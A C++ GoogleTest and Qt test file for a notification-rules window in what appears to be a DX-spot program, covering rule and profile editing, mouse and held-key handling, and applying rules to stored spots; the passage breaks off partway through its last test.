#include "main/spots/notifyrules/notifyrules.h"

#include "main/core/globals.h"
#include "main/core/tests/tinysmtpserver.h"
#include "main/core/widgets/heldkeys.h"
#include "main/core/widgets/sendemail.h"
#include "main/spots/notifyrules/profileexchange.h"
#include "main/spots/rules/rulerecord.h"
#include "main/spots/tests/rulefixture.h"
#include "testsupport/doubleclick.h"
#include "testsupport/heldkey.h"
#include "testsupport/modalanswer.h"
#include "testsupport/savedialogtyping.h"

#include <QApplication>
#include <QListWidget>
#include <QMenu>
#include <QPushButton>
#include <QRadioButton>
#include <QSignalSpy>
#include <QTest>
#include <QTextBrowser>
#include <gtest/gtest.h>
#include <memory>

using namespace velorin;
using namespace velorin::spots;
using namespace velorin::spots::notifyrules;
using velorin::spots::ruleeditor::RuleToEdit;

namespace {

// The window's services as the test sets them; an empty one does nothing,
// sends no mail ("" to `done`) and asks with Qt's dialogs.
struct TestNotifyServices final : Form10::Services, Form10::Prompts
{
    struct
    {
        std::function<bool(QWidget *parent, const RuleToEdit &rule)> openRuleEditor;
        std::function<void()> stopRulePass;
        std::function<void()> reloadActiveRules;
        std::function<void()> applyRules;
        std::function<void()> spotsQueriedNow;
        std::function<void()> storeChoice;
        std::function<void(const QString &subject, const QString &body, const QString &attachment,
                           std::function<void(const QString &)> done)>
            sendEmail;
        struct
        {
            std::function<void(const QString &text, QMessageBox::Icon icon)> message;
            std::function<bool(const QString &text)> confirm;
            std::function<std::optional<QString>(const QString &prompt, const QString &title,
                                                 const QString &preset)>
                input;
            std::function<QString(const QString &title, const QString &folder)> saveFile;
            std::function<QString(const QString &title, const QString &folder)> openFile;
        } prompts;
        QString profileFolder;
    } on;

    template <class F, class... A> static void Call(const F &f, A &&...a)
    {
        if (f)
            f(std::forward<A>(a)...);
    }
    bool openRuleEditor(QWidget *parent, const RuleToEdit &rule) override
    {
        return on.openRuleEditor && on.openRuleEditor(parent, rule);
    }
    void stopRulePass() override { Call(on.stopRulePass); }
    void reloadActiveRules() override { Call(on.reloadActiveRules); }
    void applyRules() override { Call(on.applyRules); }
    void spotsQueriedNow() override { Call(on.spotsQueriedNow); }
    void storeChoice() override { Call(on.storeChoice); }
    void sendEmail(const QString &subject, const QString &body, const QString &attachment,
                   std::function<void(const QString &)> done) override
    {
        if (on.sendEmail)
            on.sendEmail(subject, body, attachment, std::move(done));
        else
            done(QString());
    }
    Form10::Prompts &prompts() override { return *this; }
    QString profileFolder() override { return on.profileFolder; }

    void message(const QString &text, QMessageBox::Icon icon,
                 QMessageBox::StandardButtons buttons) override
    {
        if (on.prompts.message)
            on.prompts.message(text, icon);
        else
            Prompts::message(text, icon, buttons);
    }
    bool confirm(const QString &text) override
    {
        return on.prompts.confirm ? on.prompts.confirm(text) : Prompts::confirm(text);
    }
    std::optional<QString> input(const QString &prompt, const QString &title,
                                 const QString &preset) override
    {
        return on.prompts.input ? on.prompts.input(prompt, title, preset)
                                : Prompts::input(prompt, title, preset);
    }
    QString saveFile(const QString &title, const QString &folder) override
    {
        return on.prompts.saveFile ? on.prompts.saveFile(title, folder)
                                   : Prompts::saveFile(title, folder);
    }
    QString openFile(const QString &title, const QString &folder) override
    {
        return on.prompts.openFile ? on.prompts.openFile(title, folder)
                                   : Prompts::openFile(title, folder);
    }
};

class Form10Test : public ::testing::Test, public fakes::RuleFixture
{
protected:
    Form10Test()
    {
        g.SpotListDb = spotList();
        g.DataPath = tmp.path();
        g.NotifyRules.chooseProfile(QStringLiteral("Test"));
        g.NotifyRules.setSpotNotify(true);
    }

    // Rules "A" and "Beacons", the window taking the keys.
    std::unique_ptr<Form10> openActiveOnTwoRules()
    {
        addRule({{"RuleName", "A"}});
        addRule({{"RuleName", "Beacons"}});
        auto w = open();
        QApplication::setActiveWindow(w.get());
        return w;
    }

    std::unique_ptr<Form10> open()
    {
        TestNotifyServices s;
        s.on.openRuleEditor = [this](QWidget *, const RuleToEdit &rule) {
            handed.append(rule);
            return editor && editor(rule);
        };
        s.on.reloadActiveRules = [this] { ++reloads; };
        s.on.applyRules = [this] {
            if (!g.NotifyRules.spotNotify())
                return;
            RulePassInput in = input();
            DbConnection c(spotList());
            in.rules = LoadActiveRules(c.db(), g.NotifyRules.currentRuleProfile());
            RunRulePass(c.db(), in);
        };
        s.on.spotsQueriedNow = [this] { ++queried; };
        s.on.sendEmail = [this](const QString &subject, const QString &body, const QString &file,
                                std::function<void(const QString &)> done) {
            if (mail)
                mail(subject, body, file, std::move(done));
            else
                done(QString());
        };
        if (!realMessages)
            s.on.prompts.message = [this](const QString &text, QMessageBox::Icon) {
                messages << text;
            };
        s.on.prompts.confirm = [this](const QString &text) {
            messages << text;
            return confirmAnswer;
        };
        s.on.prompts.input = [this](const QString &prompt, const QString &title,
                                    const QString &preset) -> std::optional<QString> {
            messages << prompt + "|" + title + "|" + preset;
            if (answers.isEmpty())
                return std::nullopt;
            return answers.takeFirst();
        };
        const auto chosen = [this](const QString &title, const QString &) {
            messages << title;
            return chosenFile;
        };
        if (!realSaveDialog)
            s.on.prompts.saveFile = chosen;
        s.on.prompts.openFile = chosen;
        s.on.profileFolder = tmp.file("profile");
        auto w = std::make_unique<Form10>(g, std::make_unique<TestNotifyServices>(s));
        w->show();
        return w;
    }

    static QPushButton *button(Form10 &w, int n)
    {
        return w.findChild<QPushButton *>(QStringLiteral("Command%1").arg(n));
    }
    static QListWidget *list(Form10 &w, const char *name)
    {
        return w.findChild<QListWidget *>(QLatin1String(name));
    }
    static QStringList lines(Form10 &w, const char *name)
    {
        QStringList out;
        QListWidget *l = list(w, name);
        for (int i = 0; i < l->count(); ++i) {
            QString t = l->item(i)->text();
            if (l->item(i)->data(Qt::CheckStateRole).isValid())
                t += l->item(i)->checkState() == Qt::Checked ? "+" : "-";
            out << t;
        }
        return out;
    }
    // The enabled rule and profile buttons, by number.
    static QString enabled(Form10 &w)
    {
        QStringList on;
        for (int n : {1, 2, 3, 4, 5, 6, 7, 10, 12, 13, 14})
            if (button(w, n)->isEnabled())
                on << QString::number(n);
        return on.join(',');
    }
    QStringList stored()
    {
        return column("SELECT RuleName, RuleUsed, RuleNumber, Expansion4 FROM response ORDER BY "
                      "ID1");
    }
    // The stand-in editor: a new rule named as proposed, or the changed row.
    void editorWrites(const QString &suffix = QString())
    {
        editor = [this, suffix](const RuleToEdit &rule) {
            if (rule.isNew) {
                addRule({{"RuleName", rule.name + suffix}, {"RuleNumber", 99}},
                        g.NotifyRules.currentRuleProfile() == "Notification Off"
                            ? "Normal"
                            : g.NotifyRules.currentRuleProfile());
            } else {
                exec(spotList(),
                     "UPDATE response SET RuleName = RuleName || ' changed' WHERE ID1 = ?",
                     {rule.id});
            }
            return true;
        };
    }

    Globals g;
    std::function<bool(const RuleToEdit &rule)> editor; // true: the rule was written
    QList<RuleToEdit> handed;                           // to the editor, in order
    std::function<void(const QString &, const QString &, const QString &,
                       std::function<void(const QString &)>)>
        mail;
    QStringList messages, answers;
    QString chosenFile;
    bool confirmAnswer = true;
    bool realMessages = false;   // messages show Qt's own boxes
    bool realSaveDialog = false; // Export shows Qt's own save dialog
    int reloads = 0, queried = 0;
};

} // namespace

TEST_F(Form10Test, EmptyTableShowsNoneDefinedAndHoldsSpotsWhileOpen)
{
    g.NotifyRules.forgetProfile();
    auto w = open();
    EXPECT_EQ(w->windowTitle(), "Notify Rules");
    EXPECT_TRUE(g.SpotList->hold());
    EXPECT_TRUE(g.SpotList->windowHold());
    EXPECT_EQ(lines(*w, "List1"), QStringList{"None defined"});
    EXPECT_EQ(lines(*w, "List2"), QStringList{"Notification Off"});
    EXPECT_EQ(list(*w, "List2")->currentRow(), 0);
    EXPECT_EQ(enabled(*w), "5,13,14");
    EXPECT_TRUE(handed.isEmpty()); // the editor opens on New or Modify only
    EXPECT_EQ(g.NotifyRules.newRuleName(), "New Rule #1");
    button(*w, 9)->click();
    EXPECT_FALSE(g.SpotList->hold());
    EXPECT_FALSE(g.SpotList->windowHold());
    EXPECT_EQ(queried, 1);
    w.reset();
    EXPECT_EQ(queried, 1);
}

// Enter or Esc held down in the rule editor keeps repeating after the editor
// has closed: the repeats must not answer the rules window behind it.
TEST_F(Form10Test, TheRepeatsOfAKeyHeldInTheEditorLeaveTheWindowOpen)
{
    const velorin::HeldKeyGuard heldKeys; // as the program runs
    for (const Qt::Key key : {Qt::Key_Escape, Qt::Key_Return, Qt::Key_Enter}) {
        SCOPED_TRACE(key);
        auto w = open();
        w->show();
        QApplication::setActiveWindow(w.get());
        ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
        QWidget *focus = QApplication::focusWidget();
        ASSERT_TRUE(focus);
        velorin::testing::RepeatHeldKey(focus, key);
        EXPECT_TRUE(w->isVisible());
        EXPECT_EQ(queried, 0);
        // Esc pressed anew still closes it.
        QTest::keyClick(focus, Qt::Key_Escape);
        EXPECT_FALSE(w->isVisible());
        queried = 0;
    }
}

TEST_F(Form10Test, OpensOnTheCurrentProfileWithDescriptionAndButtons)
{
    addRule({{"RuleName", "Other"}}, "Contest");
    addRule({{"RuleName", "Only"},
             {"Used0", 1},
             {"Condition0", "VP8<b>"},
             {"Action0", 1},
             {"RuleUsed", 0}});
    auto w = open();
    EXPECT_EQ(lines(*w, "List1"), QStringList{"Only-"});
    EXPECT_EQ(lines(*w, "List2"), (QStringList{"Notification Off", "Contest", "Test"}));
    EXPECT_EQ(list(*w, "List2")->currentRow(), 2);
    EXPECT_EQ(enabled(*w), "1,2,3,4,12,13,14"); // no spots: no Apply Now, no Clear All
    const QString text = w->findChild<QTextBrowser *>("RichTextBox1")->toPlainText();
    EXPECT_EQ(text, "Where the DX callsign contains VP8<b>\nHighlight this Spot in the spot list "
                    "with a color");

    // A profile name differing only in case is no match.
    w->reject();
    g.NotifyRules.chooseProfile("test");
    w = open();
    EXPECT_EQ(list(*w, "List2")->currentRow(), 0);
    EXPECT_FALSE(g.NotifyRules.spotNotify());
    EXPECT_TRUE(lines(*w, "List1").isEmpty());
}

// A flag is on in the list and the description exactly when the rule pass
// takes it as on: text that is no True leaves its line out and its box clear.
TEST_F(Form10Test, OnlyTrueFlagsTickTheRuleAndDescribeItsLines)
{
    struct Case
    {
        QVariant flag;
        bool on;
    } const cases[] = {{1, true},      {"True", true}, {-1, true},
                       {0, false},     {"nan", false}, {"inf", false},
                       {"abc", false}, {"no", false},  {QVariant(), false}};
    const QString first = "Where the DX callsign contains VP8*";
    const QString second = "    And Where the Spot Note contains IOTA";
    const QString highlight = "Highlight this Spot in the spot list with a color";
    const QString voice = "    And Make a voice announcement";
    for (const Case &c : cases) {
        const QString what = c.flag.toString();
        exec(spotList(), "DELETE FROM response");
        addRule({{"RuleName", "Flags"},
                 {"RuleUsed", c.flag},
                 {"Used0", 1},
                 {"Condition0", "VP8*"},
                 {"Used2", c.flag},
                 {"Condition2", "IOTA"},
                 {"Action0", 1},
                 {"Action1", c.flag}});
        auto w = open();
        EXPECT_EQ(lines(*w, "List1"), QStringList{c.on ? "Flags+" : "Flags-"})
            << what.toStdString();
        const QStringList expected =
            c.on ? QStringList{first, second, highlight, voice} : QStringList{first, highlight};
        EXPECT_EQ(w->findChild<QTextBrowser *>("RichTextBox1")->toPlainText(), expected.join('\n'))
            << what.toStdString();
        w->reject();
    }
}

TEST_F(Form10Test, ARightOrMiddlePressOverTheProfilesKeepsTheChosenProfile)
{
    addRule({{"RuleName", "Other"}}, "Contest");
    addRule({{"RuleName", "Only"}});
    auto w = open();
    QListWidget *profiles = list(*w, "List2");
    ASSERT_EQ(profiles->currentRow(), 2);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(w.get()));
    const QPoint contest = profiles->visualItemRect(profiles->item(1)).center();
    QTest::mousePress(profiles->viewport(), Qt::RightButton, {}, contest);
    QTest::mouseRelease(profiles->viewport(), Qt::RightButton, {}, contest);
    if (QMenu *menu = w->findChild<QMenu *>("RulePop"))
        menu->close();
    EXPECT_EQ(profiles->currentRow(), 2);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    EXPECT_EQ(lines(*w, "List1"), QStringList{"Only+"});
    // Nor does the middle button choose, by a click or a double click.
    velorin::testing::DoubleClick(profiles->viewport(), Qt::MiddleButton, contest);
    EXPECT_EQ(profiles->currentRow(), 2);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    EXPECT_EQ(lines(*w, "List1"), QStringList{"Only+"});
    // The left button still chooses.
    QTest::mouseClick(profiles->viewport(), Qt::LeftButton, {}, contest);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Contest");
}

// Neither the middle nor the right button moves the line the commands act
// on, in the rules or in the profiles.
TEST_F(Form10Test, OnlyTheLeftButtonChoosesARuleOrAProfile)
{
    addRule({{"RuleName", "Other"}}, "Contest");
    addRule({{"RuleName", "First"}});
    addRule({{"RuleName", "Second"}});
    auto w = open();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(w.get()));
    QListWidget *rules = list(*w, "List1");
    QListWidget *profiles = list(*w, "List2");
    rules->setCurrentRow(0);
    const QString description = w->findChild<QTextBrowser *>("RichTextBox1")->toPlainText();
    const QPoint second = rules->visualItemRect(rules->item(1)).center();
    const QPoint contest = profiles->visualItemRect(profiles->item(1)).center();
    for (const Qt::MouseButton b : {Qt::MiddleButton, Qt::RightButton}) {
        velorin::testing::DoubleClick(rules->viewport(), b, second);
        EXPECT_EQ(rules->currentRow(), 0) << int(b);
        EXPECT_FALSE(button(*w, 6)->isEnabled()) << int(b); // Move Up
        EXPECT_EQ(w->findChild<QTextBrowser *>("RichTextBox1")->toPlainText(), description);
        velorin::testing::DoubleClick(profiles->viewport(), b, contest);
        if (QMenu *menu = w->findChild<QMenu *>("RulePop"))
            menu->close();
        EXPECT_EQ(profiles->currentRow(), 2) << int(b);
        EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test") << int(b);
    }
    QTest::mouseClick(rules->viewport(), Qt::LeftButton, {}, second);
    EXPECT_EQ(rules->currentRow(), 1);
    EXPECT_TRUE(button(*w, 6)->isEnabled());
}

// A press of the middle button moves neither the rule that Modify and Remove
// take nor the profile chosen for alerting.
TEST_F(Form10Test, AMiddlePressMovesNeitherTheRuleNorTheProfile)
{
    addRule({{"RuleName", "Other"}}, "Contest");
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "B"}});
    auto w = open();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(w.get()));
    QListWidget *rules = list(*w, "List1");
    QListWidget *profiles = list(*w, "List2");
    rules->setCurrentRow(0);
    ASSERT_EQ(profiles->currentRow(), 2);
    const auto at = [](QListWidget *l, int row) {
        return l->visualItemRect(l->item(row)).center();
    };
    QTest::mouseClick(rules->viewport(), Qt::MiddleButton, {}, at(rules, 1));
    EXPECT_EQ(rules->currentRow(), 0);
    velorin::testing::DoubleClick(profiles->viewport(), Qt::MiddleButton, at(profiles, 1));
    EXPECT_EQ(profiles->currentRow(), 2);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    QTest::mouseClick(rules->viewport(), Qt::LeftButton, {}, at(rules, 1));
    EXPECT_EQ(rules->currentRow(), 1);
    QTest::mouseClick(profiles->viewport(), Qt::LeftButton, {}, at(profiles, 1));
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Contest");
}

TEST_F(Form10Test, NewRuleProposesTheNextNumberAndListsTheEditorsRow)
{
    addRule({{"RuleName", "New Rule #3"}});
    addRule({{"RuleName", "My New Rule #7"}});
    addRule({{"RuleName", "Keep"}}, "Contest");
    auto w = open();
    editorWrites();
    button(*w, 1)->click();
    EXPECT_EQ(g.NotifyRules.newRuleName(), "New Rule #8");
    ASSERT_EQ(handed.size(), 1);
    EXPECT_TRUE(handed[0].isNew);
    EXPECT_EQ(handed[0].name, "New Rule #8");
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"New Rule #3+", "My New Rule #7+", "New Rule #8+"}));
    // Cancel in the editor changes nothing.
    editor = [](const RuleToEdit &) { return false; };
    button(*w, 1)->click();
    EXPECT_EQ(list(*w, "List1")->count(), 3);
    button(*w, 8)->click();
    EXPECT_EQ(stored(), (QStringList{"Keep|1|3|Contest", "New Rule #3|1|0|Test",
                                     "My New Rule #7|1|1|Test", "New Rule #8|1|2|Test"}));
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    EXPECT_TRUE(g.NotifyRules.spotNotify());
}

// A number written with blanks in it counts as one number, as the names
// were numbered.
TEST_F(Form10Test, NewRuleReadsTheNumberOfANameWrittenWithBlanks)
{
    addRule({{"RuleName", "New Rule #1 2"}});
    addRule({{"RuleName", "New Rule # 9"}});
    auto w = open();
    editorWrites();
    button(*w, 1)->click();
    ASSERT_EQ(handed.size(), 1);
    EXPECT_EQ(handed[0].name, "New Rule #13");
    EXPECT_EQ(lines(*w, "List1"),
              (QStringList{"New Rule #1 2+", "New Rule # 9+", "New Rule #13+"}));
}

TEST_F(Form10Test, ModifyCopyTickRemoveAndMoveAgainstTheRows)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "Beacons"}});
    addRule({{"RuleName", "C"}});
    auto w = open();
    QListWidget *l = list(*w, "List1");
    editorWrites();
    l->setCurrentRow(1);
    button(*w, 2)->click();
    ASSERT_EQ(handed.size(), 1);
    EXPECT_FALSE(handed[0].isNew);
    EXPECT_EQ(l->currentRow(), 1);
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "Beacons changed+", "C+"}));

    // Copy and a tick live in the window until a write-back; Cancel drops them.
    button(*w, 3)->click();
    EXPECT_EQ(l->currentRow(), 2);
    l->item(0)->setCheckState(Qt::Unchecked);
    EXPECT_EQ(lines(*w, "List1"),
              (QStringList{"A-", "Beacons changed+", "Copy of Beacons changed+", "C+"}));
    button(*w, 9)->click();
    EXPECT_EQ(stored(), (QStringList{"A|1|0|Test", "Beacons changed|1|1|Test", "C|1|2|Test"}));

    w = open();
    l = list(*w, "List1");
    l->setCurrentRow(1);
    button(*w, 3)->click();
    l->item(0)->setCheckState(Qt::Unchecked);
    button(*w, 8)->click();
    EXPECT_EQ(stored(), (QStringList{"A|0|0|Test", "Beacons changed|1|1|Test",
                                     "Copy of Beacons changed|1|2|Test", "C|1|3|Test"}));

    w = open();
    l = list(*w, "List1");
    l->setCurrentRow(2);
    button(*w, 6)->click(); // up
    EXPECT_EQ(l->currentRow(), 1);
    EXPECT_EQ(stored(), (QStringList{"A|0|0|Test", "Copy of Beacons changed|1|1|Test",
                                     "Beacons changed|1|2|Test", "C|1|3|Test"}));
    l->setCurrentRow(0);
    button(*w, 7)->click(); // down
    l->setCurrentRow(3);
    button(*w, 4)->click(); // remove
    EXPECT_EQ(l->currentRow(), 0);
    EXPECT_EQ(stored(), (QStringList{"Copy of Beacons changed|1|0|Test", "A|0|1|Test",
                                     "Beacons changed|1|2|Test"}));
    button(*w, 4)->click();
    EXPECT_EQ(stored(), (QStringList{"A|0|1|Test", "Beacons changed|1|2|Test"}));
}

// Modify finds its row by the line's place among the stored rows; when the
// list could not be stored first, that place may hold another rule, so the
// editor is not opened on it.
TEST_F(Form10Test, ModifyAfterAFailedWriteBackOpensNoEditorOnAnotherRule)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "Beacons"}});
    addRule({{"RuleName", "C"}});
    auto w = open();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(w.get()));
    QListWidget *l = list(*w, "List1");
    editorWrites();
    l->setCurrentRow(1);
    QTest::mouseClick(button(*w, 3), Qt::LeftButton); // Copy: the duplicate is line 2
    ASSERT_EQ(l->currentRow(), 2);
    const QStringList before = stored();
    exec(spotList(), "CREATE TRIGGER held BEFORE DELETE ON response "
                     "BEGIN SELECT RAISE(ABORT, 'held'); END");
    QTest::mouseClick(button(*w, 2), Qt::LeftButton); // Modify
    ASSERT_EQ(messages.size(), 1);
    EXPECT_TRUE(messages[0].startsWith("The rules could not be stored"))
        << messages[0].toStdString();
    EXPECT_TRUE(handed.isEmpty());
    EXPECT_EQ(stored(), before);
    EXPECT_EQ(l->currentRow(), 2);
}

// Copy hands the focus to Modify so that Enter goes on to edit the duplicate;
// Enter on any focused command presses it, and OK only where no command has
// the focus.
TEST_F(Form10Test, EnterPressesTheFocusedCommandAndElseOk)
{
    auto w = openActiveOnTwoRules();
    ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
    QListWidget *l = list(*w, "List1");
    editorWrites();
    l->setCurrentRow(1);
    QTest::mouseClick(button(*w, 3), Qt::LeftButton);
    ASSERT_EQ(QApplication::focusWidget(), button(*w, 2));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    ASSERT_EQ(handed.size(), 1);
    EXPECT_FALSE(handed[0].isNew);
    EXPECT_TRUE(w->isVisible());
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "Beacons+", "Copy of Beacons changed+"}));

    // Move Up by keypad Enter: the list is stored in its new order at once.
    l->setCurrentRow(2);
    button(*w, 6)->setFocus();
    QTest::keyClick(button(*w, 6), Qt::Key_Enter, Qt::KeypadModifier);
    EXPECT_TRUE(w->isVisible());
    EXPECT_EQ(stored(),
              (QStringList{"A|1|0|Test", "Copy of Beacons changed|1|1|Test", "Beacons|1|2|Test"}));

    // In the rule list Enter is OK: the window closes.
    l->setFocus();
    ASSERT_EQ(QApplication::focusWidget(), l);
    QTest::keyClick(l, Qt::Key_Return);
    EXPECT_FALSE(w->isVisible());
    EXPECT_EQ(w->result(), int(QDialog::Accepted));
    EXPECT_EQ(handed.size(), 1);
}

// The rule editor is answered with Return; the key's repeats, while it is
// still down, press neither Modify again nor OK.
TEST_F(Form10Test, AHeldReturnFromTheRuleEditorPressesNothingMore)
{
    const velorin::HeldKeyGuard heldKeys; // as the program runs
    auto w = openActiveOnTwoRules();
    ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
    editorWrites();
    // The editor is a window of its own, answered with the mouse.
    editor = [this, writes = editor](const RuleToEdit &rule) {
        QDialog form11;
        velorin::testing::ModalAnswer<QDialog> ok([](QDialog &d) { d.accept(); });
        form11.exec();
        return writes(rule);
    };
    list(*w, "List1")->setCurrentRow(1);
    button(*w, 2)->setFocus();
    ASSERT_EQ(QApplication::focusWidget(), button(*w, 2));
    QTest::keyPress(button(*w, 2), Qt::Key_Return);
    ASSERT_EQ(handed.size(), 1);
    QWidget *focus = QApplication::focusWidget() ? QApplication::focusWidget() : w.get();
    velorin::testing::RepeatHeldKey(focus, Qt::Key_Return);
    QTest::keyRelease(focus, Qt::Key_Return);
    EXPECT_EQ(handed.size(), 1);
    EXPECT_TRUE(w->isVisible());
    EXPECT_NE(w->result(), int(QDialog::Accepted));
}

TEST_F(Form10Test, RemovingTheLastRuleLeavesNoneDefinedAndOtherProfiles)
{
    addRule({{"RuleName", "Only"}});
    addRule({{"RuleName", "Other"}}, "Contest");
    auto w = open();
    button(*w, 4)->click();
    EXPECT_EQ(lines(*w, "List1"), QStringList{"None defined"});
    EXPECT_EQ(w->findChild<QTextBrowser *>("RichTextBox1")->toPlainText(),
              "Click New to create new Rule");
    EXPECT_EQ(enabled(*w), "1,12,13,14");
    EXPECT_EQ(stored(), QStringList{"Other|1|2|Contest"});
    EXPECT_EQ(g.NotifyRules.newRuleName(), "New Rule #1");
    editorWrites();
    button(*w, 1)->click();
    EXPECT_EQ(lines(*w, "List1"), QStringList{"New Rule #1+"});
}

TEST_F(Form10Test, ApplyNowClearsEffectsAndRunsTheRules)
{
    addRule({{"RuleName", "Red"},
             {"Used0", 1},
             {"Condition0", "QQ1*"},
             {"Action0", 1},
             {"ColorNumber", 255}});
    const qint64 match = addSpot({{"dx", "QQ1AA"}, {"priority", 4}, {"keep", 1}});
    const qint64 other =
        addSpot({{"dx", "QQ2BB"}, {"color", 65280}, {"usecolor", 1}, {"tested", 1}});
    const qint64 trash = addSpot({{"dx", "QQ1CC"},
                                  {"Foldername", "Deleted Spots"},
                                  {"color", 9},
                                  {"usecolor", 1},
                                  {"tested", 1}});
    auto w = open();
    const QString fields = "dx, color, usecolor, priority, keep, tested";
    auto rows = [&] {
        return column(QStringLiteral("SELECT %1 FROM spots WHERE id IN (%2, %3, %4) ORDER BY id")
                          .arg(fields)
                          .arg(match)
                          .arg(other)
                          .arg(trash));
    };
    QSignalSpy counted(g.SpotList.get(), &SpotListState::folderCountsChanged);
    button(*w, 5)->click();
    EXPECT_EQ(rows(), (QStringList{"QQ1AA|255|1|0|0|1", "QQ2BB|0|0|0|0|1", "QQ1CC|0|0|0|0|1"}));
    QCoreApplication::processEvents();
    EXPECT_EQ(counted.size(), 1);
    EXPECT_GE(reloads, 1);
    EXPECT_TRUE(button(*w, 10)->isEnabled());

    // With Off chosen the effects go and no rule runs.
    w->findChild<QRadioButton *>("Option2")->setChecked(true);
    button(*w, 5)->click();
    EXPECT_FALSE(g.NotifyRules.spotNotify());
    EXPECT_EQ(rows(), (QStringList{"QQ1AA|0|0|0|0|0", "QQ2BB|0|0|0|0|0", "QQ1CC|0|0|0|0|1"}));
    // Clear All takes the effects only.
    w->findChild<QRadioButton *>("Option1")->click();
    button(*w, 5)->click();
    button(*w, 10)->click();
    EXPECT_FALSE(button(*w, 10)->isEnabled());
    EXPECT_EQ(rows(), (QStringList{"QQ1AA|0|0|0|0|0", "QQ2BB|0|0|0|0|0", "QQ1CC|0|0|0|0|1"}));
    EXPECT_EQ(stored(), QStringList{"Red|1|0|Test"});
}

TEST_F(Form10Test, ProfilesNewCopyRenameRemoveAndChoose)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "B"}});
    addRule({{"RuleName", "X"}}, "Contest");
    auto w = open();
    QListWidget *profiles = list(*w, "List2");

    answers = {"Contest"};
    button(*w, 11)->click();
    EXPECT_EQ(messages.last(), "Profile name Contest is already used.");
    answers = {"Fresh"};
    button(*w, 11)->click();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Fresh");
    EXPECT_EQ(lines(*w, "List2").last(), "Fresh");
    EXPECT_EQ(lines(*w, "List1"), QStringList{"None defined"});

    profiles->setCurrentRow(1); // back to Test
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    button(*w, 13)->click();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Copy of Test");
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    profiles->setCurrentRow(1);
    button(*w, 13)->click(); // a second copy would double the first
    EXPECT_EQ(messages.last(), "Copy of Test already exists.");
    EXPECT_EQ(column("SELECT count(*) FROM response WHERE Expansion4 = 'Copy of Test'"),
              QStringList{"2"});

    answers = {"Test"};
    button(*w, 14)->click();
    EXPECT_EQ(messages.last(), "Test already exists.");
    answers = {"Renamed"};
    button(*w, 14)->click();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Renamed");
    EXPECT_EQ(lines(*w, "List2"),
              (QStringList{"Notification Off", "Renamed", "Contest", "Copy of Test"}));
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));

    confirmAnswer = false;
    button(*w, 12)->click();
    EXPECT_EQ(column("SELECT count(*) FROM response WHERE Expansion4 = 'Renamed'"),
              QStringList{"2"});
    confirmAnswer = true;
    button(*w, 12)->click();
    EXPECT_EQ(messages.last(),
              "Are you sure you want to permanently remove this Profile and its rules?");
    EXPECT_EQ(column("SELECT count(*) FROM response WHERE Expansion4 = 'Renamed'"),
              QStringList{"0"});
    EXPECT_EQ(profiles->currentRow(), 0);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Notification Off");
    EXPECT_FALSE(button(*w, 12)->isEnabled());
    EXPECT_FALSE(button(*w, 1)->isEnabled());

    // OK on "Notification Off" turns notification off and keeps every rule.
    button(*w, 8)->click();
    EXPECT_FALSE(g.NotifyRules.spotNotify());
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Notification Off");
    EXPECT_EQ(column("SELECT count(*) FROM response"), QStringList{"3"});
}

// A rename of a profile that has no rule yet leaves no line of the list
// chosen. The focus arriving at the list by a key then chooses none either:
// Qt's own current line is no choice of "Notification Off".
TEST_F(Form10Test, FocusOnAProfileListWithoutAChosenLineChoosesNone)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "X"}}, "Contest");
    auto w = open();
    QApplication::setActiveWindow(w.get());
    ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
    QListWidget *profiles = list(*w, "List2");
    answers = {"Contset", "Contest two"};
    button(*w, 11)->click();
    ASSERT_EQ(g.NotifyRules.currentRuleProfile(), "Contset");
    button(*w, 14)->click();
    ASSERT_EQ(g.NotifyRules.currentRuleProfile(), "Contest two");
    ASSERT_EQ(lines(*w, "List2"), (QStringList{"Notification Off", "Test", "Contest"}));
    ASSERT_EQ(profiles->currentRow(), -1);
    const QString buttons = enabled(*w);
    // By the label's key, and by Shift+Tab from the first profile command.
    for (const auto &[from, key, modifiers] :
         {std::tuple{8, Qt::Key_P, Qt::AltModifier}, {11, Qt::Key_Tab, Qt::ShiftModifier}}) {
        SCOPED_TRACE(key);
        QPushButton *start = button(*w, from);
        start->setFocus();
        ASSERT_TRUE(QTest::qWaitFor([start] { return start->hasFocus(); }, 2000));
        QTest::keyClick(start, key, modifiers);
        ASSERT_TRUE(QTest::qWaitFor([profiles] { return profiles->hasFocus(); }, 2000));
        EXPECT_EQ(profiles->currentRow(), -1);
        EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Contest two");
        EXPECT_EQ(enabled(*w), buttons);
    }
    // A key still moves to a line and chooses it.
    QTest::keyClick(profiles, Qt::Key_Down);
